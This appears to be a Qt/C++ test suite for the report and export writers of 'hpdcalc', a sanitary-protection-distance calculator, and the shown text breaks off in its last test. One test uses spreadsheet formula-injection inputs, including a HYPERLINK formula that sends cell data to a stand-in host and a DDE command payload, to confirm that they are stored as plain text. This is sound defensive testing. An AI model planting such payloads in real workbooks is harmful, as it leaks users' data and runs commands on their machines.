// SPDX-FileCopyrightText: 2026 The hpdcalc developers
// SPDX-License-Identifier: MIT
//
// The project's PDF and workbook, written to files and read back by tools that did not
// write them (the shared checks of export_checks.h), and the report's own texts: the
// rule's basis, a blocked source's reason, the warning of differing areas, and the gas
// of the largest Qc/Cm that does not govern.
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QPageLayout>
#include <QPageSize>
#include <QPdfWriter>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTest>

#include <cmath>

#include "model/level_step.h"
#include "project/project_file.h"
#include "report/project_pdf.h"
#include "report/project_report.h"
#include "report/calc_sheet.h"
#include "report/csv_writer.h"
#include "report/html_writer.h"
#include "report/xlsx_writer.h"
#include "tests/report/export_checks.h"
#include "tests/report/fixture.h"
#include "tests/small_disk.h"

namespace {

using namespace hpd;

QByteArray Bytes(const QString& path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

bool AnyContains(const QStringList& notes, const QString& piece)
{
    for (const QString& note : notes)
        if (note.contains(piece))
            return true;
    return false;
}

// n gases of one source, each a single row, so that the table of rows runs over pages.
ProjectDocument LongProject(int n)
{
    ProjectDocument doc = test::SmallProject();
    doc.rows.clear();
    for (int i = 0; i < n; ++i)
        doc.rows.push_back(test::MakeRow(
            {QStringLiteral("车间"), QStringLiteral("气体%1").arg(i + 1), QStringLiteral("1000"),
             QStringLiteral("3"), QStringLiteral("0.5"), QStringLiteral("无"), QString(),
             QStringLiteral("慢性"), QString::number(0.01 * (i + 1))}));
    return doc;
}

class ExportsTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void report_states_the_rule_basis_the_blocked_row_and_the_switch();
    void report_names_both_gases_when_the_largest_ratio_does_not_govern();
    void pdf_has_the_summary_and_optionally_a_page_per_row_sheet();
    void pdf_repeats_the_table_header_on_every_page();
    void report_paints_on_any_paged_device();
    void xlsx_holds_numbers_as_their_shortest_texts_in_two_sheets();
    void rows_without_a_distance_show_no_false_figures();
    void xlsx_holds_names_that_look_like_formulas_as_strings();
    void a_name_too_long_to_lay_out_is_cut_and_the_pdf_made_at_once();
    void failed_writes_leave_the_earlier_file_and_no_temporary();
    void a_full_disk_keeps_every_earlier_export_data();
    void a_full_disk_keeps_every_earlier_export();
    void a_text_too_long_for_a_cell_is_named_by_its_row();
    void a_rows_sheet_shows_the_area_as_read_data();
    void a_rows_sheet_shows_the_area_as_read();
    void example_project_exports_read_back();
    void numbers_are_written_as_the_table_shows_them_in_every_export();
};

void ExportsTest::report_states_the_rule_basis_the_blocked_row_and_the_switch()
{
    ProjectDocument doc = test::SmallProject();
    ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    ProjectReport report(doc, result);
    const QStringList& notes = report.SourceSection().notes;
    // The plant's two gases of equal Qc/Cm, named in row order, with the clause.
    QVERIFY(AnyContains(notes, QStringLiteral("车间：氨、硫化氢的计算距离同在")));
    QVERIFY(AnyContains(notes, ProjectReport::RaiseClause()));
    // The tank farm: no adopted distance, with the row and the reason.
    QVERIFY(AnyContains(notes, QStringLiteral("第 5 行（苯）输入有误（风速须大于 0）")));
    QCOMPARE(CellText(report.SourceSection().table.rows[1].last()), QStringLiteral("—"));
    QCOMPARE(report.InfoSection().fields.last().second, QStringLiteral("采用"));
    // The summary gives the level the gases share, before the raise, and then the
    // distance adopted a level above it: the level of 氨's row, which 硫化氢 shares.
    const QStringList plant = CellTexts(report.SourceSection().table.rows[0]);
    const QString shared = CellText(report.RowSection().table.rows[0].last());
    QCOMPARE(CellText(report.RowSection().table.rows[1].last()), shared);
    QCOMPARE(plant[4], shared);
    QCOMPARE(plant[6], QString::number(LevelAbove(shared.toDouble()), 'f', 0));
    QVERIFY(plant[4] != plant[6]);
    // Bad rows have no sheet; every good row has one naming its row, without the
    // calculator's notices about its boxes.
    QCOMPARE(report.Sheets().size(), std::size_t{4});
    for (const RowSheet& sheet : report.Sheets()) {
        bool origin = false;
        for (const CalcSheet::Row& line : sheet.lines) {
            // 面积框, 风速框, 距离框显示值…: a table row has no entry box.
            QVERIFY2(!line.item.contains(QStringLiteral("框")), qPrintable(line.item));
            origin = origin || line.value.contains(RowOrigin(sheet.row));
        }
        QVERIFY(origin);
    }

    // The switch off: said in the information, and no raise with its clause.
    doc.raiseRule = false;
    result = Evaluate(doc.rows, doc.raiseRule);
    report = ProjectReport(doc, result);
    QVERIFY(report.InfoSection().fields.last().second.startsWith(QStringLiteral("不采用")));
    QVERIFY(!AnyContains(report.SourceSection().notes, ProjectReport::RaiseClause()));
    QVERIFY(AnyContains(report.SourceSection().notes, QStringLiteral("级别未提高")));
    // Said only of a source of several gases in one level, never of a single gas.
    doc.rows.push_back(
        test::MakeRow({QStringLiteral("仓库"), QStringLiteral("氨"), QStringLiteral("500"),
                       QStringLiteral("3"), QStringLiteral("0.2"), QStringLiteral("无"), QString(),
                       QStringLiteral("慢性"), QStringLiteral("0.5")}));
    result = Evaluate(doc.rows, doc.raiseRule);
    report = ProjectReport(doc, result);
    QStringList kept;
    for (const QString& note : report.SourceSection().notes)
        if (note.contains(QStringLiteral("级别未提高")))
            kept << note;
    QCOMPARE(kept.size(), 1);
    QVERIFY2(kept[0].startsWith(QStringLiteral("车间：")), qPrintable(kept[0]));
}

void ExportsTest::report_names_both_gases_when_the_largest_ratio_does_not_govern()
{
    // Class I (有, 大于) has the larger coefficients: at Qc/Cm = 1 it needs a wider
    // distance than class III (无, 慢性) does at Qc/Cm = 1.2. The first row has the larger
    // Qc/Cm, the second the larger L. The two areas differ, which warns.
    ProjectDocument doc;
    doc.rows = {
        test::MakeRow({QStringLiteral("污水站"), QStringLiteral("氨"), QStringLiteral("500"),
                       QStringLiteral("2.5"), QStringLiteral("0.2"), QStringLiteral("无"),
                       QString(), QStringLiteral("慢性"), QStringLiteral("0.24")}),
        test::MakeRow({QStringLiteral("污水站"), QStringLiteral("硫化氢"), QStringLiteral("600"),
                       QStringLiteral("2.5"), QStringLiteral("0.01"), QStringLiteral("有"),
                       QStringLiteral("大于"), QString(), QStringLiteral("0.01")}),
    };
    const ProjectResult result = Evaluate(doc.rows, true);
    QVERIFY(result.sources.at(0).RatioRowDiffers()); // the premise above
    const ProjectReport report(doc, result);
    const QStringList& notes = report.SourceSection().notes;
    QVERIFY(AnyContains(notes, QStringLiteral("Qc/Cm 最大的是第 1 行的氨")));
    QVERIFY(AnyContains(notes, QStringLiteral("以硫化氢为控制污染物")));
    QVERIFY(AnyContains(notes, QStringLiteral("面积不同")));
    QVERIFY(!AnyContains(notes, QStringLiteral("风速不同")));
}

void ExportsTest::pdf_has_the_summary_and_optionally_a_page_per_row_sheet()
{
    if (!test::PdfToolsAvailable())
        QSKIP("poppler's pdfinfo, pdftotext and pdffonts are not here");
    QTemporaryDir dir;
    const ProjectDocument doc = test::SmallProject();
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    const ProjectReport report(doc, result);
    const QString summary = dir.filePath(QStringLiteral("汇总 only.pdf"));
    const QString sheets = dir.filePath(QStringLiteral("汇总 and sheets.pdf"));
    QVERIFY(!WriteProjectPdf(report, false, summary));
    QVERIFY(!WriteProjectPdf(report, true, sheets));
    QCOMPARE(test::CheckProjectPdf(summary, doc, false), QString());
    QCOMPARE(test::CheckProjectPdf(sheets, doc, true), QString());
    // Four good rows: four sheets, each on pages of its own.
    QVERIFY(test::PdfPages(sheets) >= test::PdfPages(summary) + 4);
    // A sheet's page is headed by its row, source and gas. The summary's last page
    // signs, as it does without the sheets, and the last sheet's does not.
    const int pages = test::PdfPages(sheets);
    const QString last = test::PdfText(sheets, pages).remove(QLatin1Char(' '));
    QVERIFY2(!last.contains(QStringLiteral("计算：张三")), qPrintable(last));
    const QString summaryEnd =
        test::PdfText(sheets, test::PdfPages(summary)).remove(QLatin1Char(' '));
    QVERIFY2(summaryEnd.contains(QStringLiteral("计算：张三"))
                 && summaryEnd.contains(QStringLiteral("审核：王五")),
             qPrintable(summaryEnd));
    const QString first = test::PdfText(sheets, test::PdfPages(summary) + 1);
    QVERIFY2(first.contains(QStringLiteral("第 1 行"))
                 && first.contains(QStringLiteral("车间 — 氨")),
             qPrintable(first));
}

void ExportsTest::pdf_repeats_the_table_header_on_every_page()
{
    if (!test::PdfToolsAvailable())
        QSKIP("poppler's pdfinfo, pdftotext and pdffonts are not here");
    QTemporaryDir dir;
    const ProjectDocument doc = LongProject(150);
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    const QString path = dir.filePath(QStringLiteral("long.pdf"));
    QVERIFY(!WriteProjectPdf(ProjectReport(doc, result), false, path));
    QCOMPARE(test::CheckProjectPdf(path, doc, false), QString());
    const int pages = test::PdfPages(path);
    QVERIFY(pages >= 3);
    // Every page the table of rows runs on has its header row, and every page its number.
    int tablePages = 0;
    for (int p = 1; p <= pages; ++p) {
        const QString text = test::PdfText(path, p);
        if (text.contains(QStringLiteral("气体"))) {
            ++tablePages;
            QVERIFY2(text.contains(QStringLiteral("行号"))
                         && text.contains(QStringLiteral("污染物")),
                     qPrintable(QStringLiteral("page %1").arg(p)));
        }
        QVERIFY(text.simplified()
                    .remove(QLatin1Char(' '))
                    .contains(QStringLiteral("第%1页共%2页").arg(p).arg(pages)));
    }
    QVERIFY(tablePages >= 3);
    QVERIFY(test::PdfText(path).contains(QStringLiteral("气体150")));
}

void ExportsTest::report_paints_on_any_paged_device()
{
    // Print and its preview hand a QPrinter over; any paged device with its own page
    // layout, here US Letter in landscape, takes the same document.
    if (!test::PdfToolsAvailable())
        QSKIP("poppler's pdfinfo, pdftotext and pdffonts are not here");
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("letter.pdf"));
    const ProjectDocument doc = test::SmallProject();
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    {
        QPdfWriter writer(path);
        writer.setPageLayout(QPageLayout(QPageSize(QPageSize::Letter), QPageLayout::Landscape,
                                         QMarginsF(10, 10, 10, 10), QPageLayout::Millimeter));
        QVERIFY(PaintProjectReport(ProjectReport(doc, result), false, &writer));
    }
    QVERIFY(QString::fromUtf8(test::RunTool(QStringLiteral("pdfinfo"), {path}))
                .contains(QStringLiteral("letter")));
    QVERIFY(test::PdfText(path).contains(QStringLiteral("卫生防护距离计算汇总表")));
}

void ExportsTest::xlsx_holds_numbers_as_their_shortest_texts_in_two_sheets()
{
    if (!test::UnzipAvailable())
        QSKIP("unzip is not here");
    QTemporaryDir dir;
    const ProjectDocument doc = test::SmallProject();
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    const QString path = dir.filePath(QStringLiteral("项目 汇总.xlsx"));
    QVERIFY(!WriteProjectXlsx(doc, result, path));
    QCOMPARE(test::CheckProjectXlsx(path, doc), QString());
    const QByteArray rows = test::ZipEntry(path, QStringLiteral("xl/worksheets/sheet2.xml"));
    // Row 4 (sheet row 5): Qc = 0.036 as read, and L0 = 0.036f / 2f, an exact halving,
    // so the nearest single to 0.018: written "0.018", not 0.01799999922513962.
    const QString xml = QString::fromUtf8(rows);
    QVERIFY2(xml.contains(QRegularExpression(QStringLiteral("<c r=\"J5\"[^>]*><v>0.036</v></c>"))),
             rows.constData());
    QVERIFY2(xml.contains(QRegularExpression(QStringLiteral("<c r=\"L5\"[^>]*><v>0.018</v></c>"))),
             rows.constData());
    // The distance column has the two decimals the table shows; levels whole metres.
    QVERIFY(test::ZipEntry(path, QStringLiteral("xl/styles.xml")).contains("formatCode=\"0.00\""));
}

void ExportsTest::rows_without_a_distance_show_no_false_figures()
{
    // A Qc/Cm that overflowed has no L0: the table of rows and the workbook leave it
    // out rather than show a Qc/Cm of 0.
    const ProjectDocument doc = test::FaultProject();
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    const ProjectReport report(doc, result);
    QList<QStringList> rows;
    for (const QList<ReportCell>& row : report.RowSection().table.rows)
        rows.append(CellTexts(row));
    QCOMPARE(rows.size(), 2);
    QCOMPARE(rows[0].mid(10),
             (QStringList{QStringLiteral("III类"), QStringLiteral("—"), QStringLiteral("—"),
                          QStringLiteral("—"), QStringLiteral("—"), QStringLiteral("—"),
                          QStringLiteral("—"), QStringLiteral("—")}));
    QVERIFY(rows[1][11] != QStringLiteral("—")); // the unsolved row keeps its L0
    QCOMPARE(CellText(report.SourceSection().table.rows[0].last()), QStringLiteral("—"));
    QVERIFY(AnyContains(report.SourceSection().notes, QStringLiteral("第 1 行（1e-38）计算出错")));

    // An area so wide (1e30 m², r = 5.6e14 m) that L = 0 solves the equation: a root was
    // found, below the search's resolution, and a distance of 0 is the first level.
    ProjectDocument wide;
    wide.rows = {
        test::MakeRow({QStringLiteral("场地"), QStringLiteral("氨"), QStringLiteral("1e30"),
                       QStringLiteral("3"), QStringLiteral("0.1"), QStringLiteral("无"), QString(),
                       QStringLiteral("慢性"), QStringLiteral("1")})};
    const ProjectResult wideResult = Evaluate(wide.rows, wide.raiseRule);
    QVERIFY(wideResult.rows[0].Solved() && wideResult.rows[0].record->distance == 0.0f);
    QCOMPARE(wideResult.rows[0].record->level.adopted, 50.0);
    const ProjectReport wideReport(wide, wideResult);
    QCOMPARE(CellText(wideReport.SourceSection().table.rows[0].last()), QStringLiteral("50"));
    QVERIFY(!AnyContains(wideReport.SourceSection().notes, QStringLiteral("未找到")));
    if (!test::UnzipAvailable())
        QSKIP("unzip is not here");
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("overflow.xlsx"));
    QVERIFY(!WriteProjectXlsx(doc, result, path));
    QCOMPARE(test::CheckProjectXlsx(path, doc), QString());
}

void ExportsTest::xlsx_holds_names_that_look_like_formulas_as_strings()
{
    if (!test::UnzipAvailable())
        QSKIP("unzip is not here");
    // Names a spreadsheet would run, in good rows, in a bad row as typed (its number
    // cells too) and in the project information.
    const QStringList names{QStringLiteral("=HYPERLINK(\"http://evil.invalid/?\"&A1,\"click\")"),
                            QStringLiteral("+cmd|' /C calc'!A0"), QStringLiteral("@SUM(1+1)"),
                            QStringLiteral("-1#车间"), QStringLiteral("=3+3")};
    ProjectDocument doc = test::SmallProject();
    doc.rows.clear();
    doc.info.name = names[2];
    doc.info.client = names[0];
    for (const QString& name : names)
        doc.rows.push_back(test::MakeRow(
            {name, names[1], QStringLiteral("1000"), QStringLiteral("3"), QStringLiteral("0.15"),
             QStringLiteral("有"), QStringLiteral("大于"), QString(), QStringLiteral("10")}));
    doc.rows.push_back(
        test::MakeRow({QStringLiteral("\t=3+3"), names[3], QStringLiteral("=1+1"),
                       QStringLiteral("-1.5"), QStringLiteral("0.15"), QStringLiteral("有"),
                       QStringLiteral("大于"), QString(), QStringLiteral("@A1")}));
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    QVERIFY(!result.rows.back().Good());
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("公式.xlsx"));
    QVERIFY(!WriteProjectXlsx(doc, result, path));
    QCOMPARE(test::CheckProjectXlsx(path, doc), QString());
    const QByteArray strings = test::ZipEntry(path, QStringLiteral("xl/sharedStrings.xml"));
    for (const QString& sheet : {QStringLiteral("sheet1"), QStringLiteral("sheet2")}) {
        const QByteArray xml =
            test::ZipEntry(path, QStringLiteral("xl/worksheets/%1.xml").arg(sheet));
        QVERIFY(!xml.isEmpty());
        QVERIFY2(!xml.contains("<f>") && !xml.contains("<f "), xml.constData());
        // Every text is a shared string: no inline string that could hold a formula either.
        QVERIFY2(!xml.contains("t=\"str\"") && !xml.contains("t=\"inlineStr\""), xml.constData());
    }
    // Each name as a string, exactly as written, the bad row's cells as typed.
    for (const QString& text : names
             + QStringList{QStringLiteral("=1+1"), QStringLiteral("-1.5"), QStringLiteral("@A1")}) {
        QString escaped = text;
        escaped.replace(QLatin1Char('&'), QStringLiteral("&amp;"))
            .replace(QLatin1Char('<'), QStringLiteral("&lt;"));
        QVERIFY2(
            strings.contains((QStringLiteral("<t>") + escaped + QStringLiteral("</t>")).toUtf8()),
            qPrintable(text));
    }
    QVERIFY2(strings.contains("\t=3+3</t>"), strings.constData());
}

void ExportsTest::a_name_too_long_to_lay_out_is_cut_and_the_pdf_made_at_once()
{
    // A source name of 400,000 characters in a bad row (flagged for its length) and in
    // the source it names, and project information past its bound: laid out whole, the
    // name alone took some 20 s.
    ProjectDocument doc = test::SmallProject();
    const QString name(400000, QChar(u'长'));
    doc.rows[1][Column::Source] = name;
    doc.rows[1][Column::Gas] = name;
    doc.info.name = QString(3 * kMaxInfoLength, QChar(u'名'));
    doc.info.checked = QString(kMaxInfoLength + 1, QChar(u'核'));
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    QVERIFY(!result.rows[1].Good());
    const ProjectReport report(doc, result);
    const QString html = ProjectReportHtml(report, true);
    QVERIFY2(html.size() < 200000, qPrintable(QString::number(html.size())));
    QVERIFY(html.contains(ShownText(name).toHtmlEscaped()));
    QVERIFY(AnyContains(report.InfoSection().notes,
                        QStringLiteral("项目名称过长（共 6000 个字符，最多 2000 个）")));
    QVERIFY(AnyContains(report.InfoSection().notes,
                        QStringLiteral("校核过长（共 2001 个字符，最多 2000 个）")));
    QVERIFY(
        AnyContains(report.RowSection().notes,
                    QStringLiteral("第 2 行：污染源名称过长（共 400000 个字符，最多 200 个）")));

    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("长名称.pdf"));
    QElapsedTimer clock;
    clock.start();
    QVERIFY(!WriteProjectPdf(ProjectReport(doc, result), true, path));
    const qint64 ms = clock.elapsed();
    qInfo("the PDF with a name of 400,000 characters took %lld ms", static_cast<long long>(ms));
    // A generous bound for a slow machine or a sanitizer's build; it takes some 0.2 s.
    QVERIFY2(ms < 5000, qPrintable(QString::number(ms)));
    if (test::PdfToolsAvailable())
        QVERIFY(test::PdfText(path)
                    .remove(QRegularExpression(QStringLiteral("\\s")))
                    .contains(QStringLiteral("共400000个字符")));
}

void ExportsTest::failed_writes_leave_the_earlier_file_and_no_temporary()
{
    QTemporaryDir dir;
    const ProjectDocument doc = test::SmallProject();
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    const ProjectReport report(doc, result);
    // A target that is a folder with a file in it cannot be replaced by a file.
    const QString blocked = dir.filePath(QStringLiteral("占用.xlsx"));
    QVERIFY(QDir(dir.path()).mkdir(QStringLiteral("占用.xlsx")));
    QFile inside(QDir(blocked).filePath(QStringLiteral("keep")));
    QVERIFY(inside.open(QIODevice::WriteOnly));
    inside.write("earlier");
    inside.close();
    const std::optional<QString> error = WriteProjectXlsx(doc, result, blocked);
    QVERIFY(error && !error->isEmpty());
    QCOMPARE(Bytes(inside.fileName()), QByteArray("earlier"));
    QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
             QStringList{QStringLiteral("占用.xlsx")});
    // A folder that does not exist: a reason for every writer.
    const QString missing = dir.filePath(QStringLiteral("无此目录/x"));
    QVERIFY(WriteProjectXlsx(doc, result, missing + QStringLiteral(".xlsx")));
    QVERIFY(WriteProjectPdf(report, false, missing + QStringLiteral(".pdf")));
    // A good write replaces an earlier file whole.
    const QString path = dir.filePath(QStringLiteral("again.xlsx"));
    QFile earlier(path);
    QVERIFY(earlier.open(QIODevice::WriteOnly));
    earlier.write("not a workbook");
    earlier.close();
    const QFileDevice::Permissions kept = QFileDevice::ReadOwner | QFileDevice::WriteOwner
        | QFileDevice::ReadUser | QFileDevice::WriteUser | QFileDevice::ReadGroup;
    QVERIFY(QFile::setPermissions(path, kept));
    QVERIFY(!WriteProjectXlsx(doc, result, path));
    QVERIFY(Bytes(path).startsWith("PK"));
    // ... and keeps its permissions, as the PDF and CSV writers do; a new file gets the
    // permissions any other new file gets, not the owner-only ones of a temporary file.
    // Windows has no such bits: Qt gives it only the read-only flag, as read for all.
#ifndef Q_OS_WIN
    QCOMPARE(QFileInfo(path).permissions(), kept);
#endif
    const QString fresh = dir.filePath(QStringLiteral("new.xlsx"));
    const QString csv = dir.filePath(QStringLiteral("new.csv"));
    QVERIFY(!WriteProjectXlsx(doc, result, fresh));
    QVERIFY(!WriteRowsCsvFile(csv, result));
    QCOMPARE(QFileInfo(fresh).permissions(), QFileInfo(csv).permissions());
}

enum class Export { Csv, Xlsx, ProjectPdf, SheetPdf };

// Each writer on a disk that fills up part way, and under a file size limit (a
// tmpfs needs root; the limit is any user's): the write fails with the system's reason,
// the earlier file keeps its bytes, and nothing is left beside it.
void ExportsTest::a_full_disk_keeps_every_earlier_export_data()
{
    QTest::addColumn<Export>("format");
    QTest::addColumn<bool>("tmpfs");
    const std::pair<const char*, Export> formats[] = {{"CSV", Export::Csv},
                                                      {"workbook", Export::Xlsx},
                                                      {"project PDF", Export::ProjectPdf},
                                                      {"row's sheet PDF", Export::SheetPdf}};
    for (const auto& [name, format] : formats) {
        QTest::addRow("%s, full disk", name) << format << true;
        QTest::addRow("%s, file size limit", name) << format << false;
    }
}

void ExportsTest::a_full_disk_keeps_every_earlier_export()
{
    QFETCH(Export, format);
    QFETCH(bool, tmpfs);
    // Two pages of room: the earlier file takes one, and each export of 300 rows is
    // larger than the other (the CSV alone has some 30 KB).
    test::SmallDisk disk(8 * 1024, tmpfs);
    if (!disk.Available())
        QSKIP("no small disk on this system");
    if (tmpfs && !disk.Mounted())
        QSKIP("mounting a tmpfs needs root");
    const ProjectDocument doc = LongProject(300);
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    const QString path = disk.FilePath(QStringLiteral("导出 结果"));
    QFile earlier(path);
    QVERIFY(earlier.open(QIODevice::WriteOnly));
    earlier.write("earlier");
    earlier.close();

    const std::optional<QString> error = disk.Within([&]() -> std::optional<QString> {
        switch (format) {
        case Export::Csv: return WriteRowsCsvFile(path, result);
        case Export::Xlsx: return WriteProjectXlsx(doc, result, path);
        case Export::ProjectPdf: return WriteProjectPdf(ProjectReport(doc, result), true, path);
        case Export::SheetPdf:
            return WriteSheetPdf(CalcSheet(*result.rows[0].record, RowOrigin(0)), path);
        }
        return std::nullopt;
    });
    QVERIFY2(error, "the write was reported as done");
    // One reason, in Chinese, the system's: the front ends put their own prefix before it.
    QVERIFY2(error->endsWith(disk.Reason()), qPrintable(*error));
    QVERIFY2(!error->contains(QStringLiteral("无法写入")), qPrintable(*error));
    QCOMPARE(Bytes(path), QByteArray("earlier"));
    QCOMPARE(QDir(disk.Path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
             QStringList{QStringLiteral("导出 结果")});
}

// Excel holds at most 32,767 characters in a cell: a longer name is refused with the
// row and the column it is in, on either sheet, and no workbook is left.
void ExportsTest::a_text_too_long_for_a_cell_is_named_by_its_row()
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("长.xlsx"));
    const QString longest(32767, QChar(0x6C28)); // 氨, one UTF-16 unit each
    ProjectDocument doc = test::SmallProject();
    doc.rows[2][Column::Gas] = longest;
    ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    QVERIFY(!WriteProjectXlsx(doc, result, path));
    if (test::UnzipAvailable())
        QCOMPARE(test::CheckProjectXlsx(path, doc), QString());

    // One more: row 3's gas, sheet row 4, column C.
    doc.rows[2][Column::Gas] = longest + QLatin1Char('x');
    result = Evaluate(doc.rows, doc.raiseRule);
    QFile::remove(path);
    std::optional<QString> error = WriteProjectXlsx(doc, result, path);
    QVERIFY(error);
    QCOMPARE(*error,
             QStringLiteral("第 3 行的“污染物”（工作表“计算明细”的单元格 C4）有 32768 个字符，"
                            "超过 Excel 单元格的上限 32767 个字符"));
    QVERIFY(!QFileInfo::exists(path));
    QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
             QStringList());

    // A source's name is on the summary first: its first row there is sheet row 5.
    doc = test::SmallProject();
    for (std::size_t r = 0; r < 3; ++r)
        doc.rows[r][Column::Source] = longest + QLatin1Char('x');
    result = Evaluate(doc.rows, doc.raiseRule);
    error = WriteProjectXlsx(doc, result, path);
    QVERIFY(error);
    QVERIFY2(error->startsWith(QStringLiteral("工作表“汇总”的单元格 A5 有 32768 个字符")),
             qPrintable(*error));
}

// A row computes with the single radius of its area, but its sheet gives the area as
// read: past the largest single (3.4e38) and up to where the radius sqrt(S / π) leaves
// it (3.6e77), the single would be infinite, and below it, rounded.
void ExportsTest::a_rows_sheet_shows_the_area_as_read_data()
{
    QTest::addColumn<QString>("area");
    QTest::addColumn<QString>("shown");
    QTest::newRow("just past the largest single") << "3.5e38"
                                                  << "3.5e+38";
    QTest::newRow("1e40") << "1e40"
                          << "1e+40";
    QTest::newRow("near the radius's end") << "3.5e77"
                                           << "3.5e+77";
    // The single nearest 1234.567 is 1234.5670166015625.
    QTest::newRow("no single") << "1234.567"
                               << "1234.567";
}

void ExportsTest::a_rows_sheet_shows_the_area_as_read()
{
    QFETCH(QString, area);
    QFETCH(QString, shown);
    ProjectDocument doc;
    doc.rows = {test::MakeRow({QStringLiteral("场地"), QStringLiteral("氨"), area,
                               QStringLiteral("3"), QStringLiteral("0.1"), QStringLiteral("无"),
                               QString(), QStringLiteral("慢性"), QStringLiteral("1")})};
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    QVERIFY(result.rows[0].Good());
    const ProjectReport report(doc, result);
    QCOMPARE(report.Sheets().size(), std::size_t{1});
    QString line;
    for (const CalcSheet::Row& row : report.Sheets()[0].lines)
        if (row.item.startsWith(QStringLiteral("无组织排放源面积")))
            line = row.value + QLatin1Char(' ') + row.unit;
    QCOMPARE(line, shown + QStringLiteral(" m²"));
    QVERIFY(!ProjectReportHtml(report, true).contains(QStringLiteral("inf")));
}

void ExportsTest::example_project_exports_read_back()
{
    const QString example = QStringLiteral(HPDCALC_SOURCE_DIR "/docs/example.hpdproj");
    if (!QFileInfo::exists(example))
        QSKIP("docs/example.hpdproj is not there yet");
    const ProjectReading reading = ReadProjectFile(example);
    QVERIFY2(reading.document, qPrintable(reading.error));
    const ProjectDocument& doc = *reading.document;
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    QTemporaryDir dir;
    const QString pdf = dir.filePath(QStringLiteral("example.pdf"));
    const QString pdfSheets = dir.filePath(QStringLiteral("example-sheets.pdf"));
    const QString xlsx = dir.filePath(QStringLiteral("example.xlsx"));
    const QString csv = dir.filePath(QStringLiteral("example.csv"));
    const ProjectReport report(doc, result);
    QVERIFY(!WriteProjectPdf(report, false, pdf));
    QVERIFY(!WriteProjectPdf(report, true, pdfSheets));
    QVERIFY(!WriteProjectXlsx(doc, result, xlsx));
    QVERIFY(!WriteRowsCsvFile(csv, result));
    QCOMPARE(test::CheckRowsCsv(Bytes(csv), doc, CsvFlavour::File), QString());
    if (test::PdfToolsAvailable()) {
        QCOMPARE(test::CheckProjectPdf(pdf, doc, false), QString());
        QCOMPARE(test::CheckProjectPdf(pdfSheets, doc, true), QString());
    }
    if (test::UnzipAvailable())
        QCOMPARE(test::CheckProjectXlsx(xlsx, doc), QString());
    qInfo("example exports: PDF %lld bytes (%d pages), with sheets %lld bytes (%d pages), "
          ".xlsx %lld bytes, CSV %lld bytes",
          QFileInfo(pdf).size(), test::PdfPages(pdf), QFileInfo(pdfSheets).size(),
          test::PdfPages(pdfSheets), QFileInfo(xlsx).size(), QFileInfo(csv).size());
}

// Two rows whose numbers the exports used to write otherwise than the table:
// - Qc/Cm = 0.013 / 0.01, which the single division rounds to 1.3000001 (1.3f is one
//   step below): the table shows 1.3;
// - a limit and an emission of 0.0005, which the shortest text wrote as 5e-04, and
//   Qc/Cm = 10 / 0.15 = 66.666664 in single, which the PDF's narrow column broke after
//   its sixth digit.
void ExportsTest::numbers_are_written_as_the_table_shows_them_in_every_export()
{
    ProjectDocument doc;
    doc.rows = {
        test::MakeRow({QStringLiteral("P"), QStringLiteral("氨"), QStringLiteral("1000"),
                       QStringLiteral("3"), QStringLiteral("0.01"), QStringLiteral("无"), QString(),
                       QStringLiteral("慢性"), QStringLiteral("0.013")}),
        test::MakeRow({QStringLiteral("Q"), QStringLiteral("氨"), QStringLiteral("1000"),
                       QStringLiteral("3"), QStringLiteral("0.0005"), QStringLiteral("无"),
                       QString(), QStringLiteral("慢性"), QStringLiteral("0.0005")}),
        test::MakeRow({QStringLiteral("R"), QStringLiteral("氨"), QStringLiteral("1000"),
                       QStringLiteral("3"), QStringLiteral("0.15"), QStringLiteral("无"), QString(),
                       QStringLiteral("慢性"), QStringLiteral("10")}),
    };
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    QVERIFY(result.rows[0].Good() && result.rows[1].Good() && result.rows[2].Good());
    const float ratio = result.rows[0].record->L0;
    QCOMPARE(ratio, 0.013f / 0.01f);
    QCOMPARE(ratio, std::nextafter(1.3f, 2.0f));

    // The people's CSV: 行号 from 1, Qc/Cm as the table shows it, 0.0005 in decimals.
    const QList<QByteArray> file = RowsCsv(result, CsvFlavour::File).split('\n');
    QVERIFY2(file[1].startsWith("1,P,氨,1000,3,0.01,无,,慢性,0.013,III,1.3,"), file[1].constData());
    QVERIFY2(file[2].startsWith("2,Q,氨,1000,3,0.0005,无,,慢性,0.0005,III,1,"),
             file[2].constData());
    QVERIFY2(file[3].startsWith("3,R,氨,1000,3,0.15,无,,慢性,10,III,66.66666,"),
             file[3].constData());
    // The command line's standard output: the exact shortest text, which reads back as
    // the single bit for bit.
    const QList<QByteArray> stream = RowsCsv(result, CsvFlavour::Stream).split('\n');
    QVERIFY2(stream[1].startsWith("1,P,氨,1000,3,0.01,无,,慢性,0.013,III,1.3000001,"),
             stream[1].constData());
    QVERIFY2(stream[2].startsWith("2,Q,氨,1000,3,0.0005,无,,慢性,0.0005,III,1,"),
             stream[2].constData());
